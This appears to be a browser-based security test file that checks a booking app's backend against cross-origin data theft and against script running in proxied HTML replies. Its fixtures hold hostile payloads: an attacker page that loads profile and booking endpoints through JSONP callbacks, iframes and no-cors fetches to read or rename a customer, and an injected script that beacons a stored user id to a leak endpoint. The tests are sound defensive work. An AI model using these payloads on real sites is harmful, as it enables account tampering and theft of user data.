/**
 * Pages of other sites against the stand-in, in Chromium: a customer's data stays out of their reach
 * however they load an endpoint, and a proxied reply that the backend sent as a page runs nothing.
 */

import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { upstreamProxy } from '../backend/src/proxy';
import { startTestServer, type TestServer } from '../backend/src/testing';
import { closeBrowser, launch, uniqueMobile } from './support';

const listen = async (server: Server) => {
  await new Promise<void>((done) => server.listen(0, '127.0.0.1', done));
  return (server.address() as AddressInfo).port;
};

let standIn: TestServer;
const statuses: string[] = [];
/** Serves whatever page the test sets, under both localhost (another site) and 127.0.0.1 (another port). */
let attacker: Server;
let attackerPort: number;
let attackPage = '';
/** The operator's backend gone wrong: it answers pages that report what they can read. */
let upstream: Server;
let upstreamPort: number;
const leaks: string[] = [];
let proxied: TestServer;

beforeAll(async () => {
  standIn = await startTestServer({ log: (line) => statuses.push(line) });
  attacker = createServer((_req, res) => {
    res.writeHead(200, { 'Content-Type': 'text/html; charset=utf-8' });
    res.end(attackPage);
  });
  attackerPort = await listen(attacker);
  upstream = createServer((req, res) => {
    if (req.url?.startsWith('/leak')) {
      leaks.push(req.url);
      return void res.end();
    }
    res.writeHead(200, { 'Content-Type': 'text/html' });
    res.end(
      `<!doctype html><script>new Image().src="http://127.0.0.1:${upstreamPort}/leak?"+localStorage.getItem("rivala:UserId");document.title="ran"</script>`,
    );
  });
  upstreamPort = await listen(upstream);
  proxied = await startTestServer({ proxy: upstreamProxy(`http://127.0.0.1:${upstreamPort}/Location/`) });
});

afterAll(async () => {
  await closeBrowser();
  await standIn.close();
  await proxied.close();
  attacker.close();
  upstream.close();
});

describe('a page on another origin', () => {
  it.each([
    ['another site', 'localhost'],
    ['another port of the same host', '127.0.0.1'],
  ])('on %s neither reads nor changes a customer, however it loads the endpoints', async (_case, name) => {
    const mobile = uniqueMobile();
    const id = await standIn.register('Meera Joshi', mobile);
    const at = (endpoint: string, query: string) =>
      `${standIn.url}Location/${endpoint}?callback=steal&${query}`;
    const rename = (to: string) =>
      at(
        'UpdateProfile',
        new URLSearchParams({ UserId: id, Name: to, MobileNo: mobile, EMail: '' }).toString(),
      );
    attackPage = `<!doctype html><script>window.got = []; function steal(v) { got.push(v) }</script>
      <script referrerpolicy="no-referrer" src="${at('ViewProfile', `UserId=${id}`)}"></script>
      <script referrerpolicy="no-referrer" src="${at('LoadUserBookingList', `UserId=${id}`)}"></script>
      <script referrerpolicy="no-referrer" src="${rename('Renamed By Script')}"></script>
      <iframe referrerpolicy="no-referrer" src="${at('ViewProfile', `UserId=${id}`)}"></iframe>
      <script>fetch(${JSON.stringify(rename('Renamed By Fetch'))}, { mode: 'no-cors', referrerPolicy: 'no-referrer' })
        .finally(() => { window.done = true })</script>`;
    const before = statuses.length;
    const context = await (await launch()).newContext();
    try {
      const page = await context.newPage();
      await page.goto(`http://${name}:${attackerPort}/`);
      await page.waitForFunction(() => (window as unknown as { done?: boolean }).done === true);
      expect(await page.evaluate(() => (window as unknown as { got: unknown[] }).got)).toEqual([]);
    } finally {
      await context.close();
    }
    const calls = statuses.slice(before).filter((line) => line.includes('/Location/'));
    expect(calls.map((line) => line.split(' ')[2])).toEqual(['403', '403', '403', '403', '403']);
    expect(((await standIn.call('ViewProfile', { UserId: id })) as { Name: string }).Name).toBe(
      'Meera Joshi',
    );
  });
});

describe('a proxied reply the backend sent as a page', () => {
  it('runs nothing when its address is opened on the app’s origin', async () => {
    const context = await (await launch()).newContext();
    try {
      const page = await context.newPage();
      await page.goto(proxied.url);
      await page.evaluate(() => localStorage.setItem('rivala:UserId', '7'));
      await page.goto(`${proxied.url}Location/ViewProfile?callback=cb&UserId=7`);
      await page.waitForTimeout(300);
      expect(await page.title()).not.toBe('ran');
    } finally {
      await context.close();
    }
    expect(leaks).toEqual([]);
  });
});
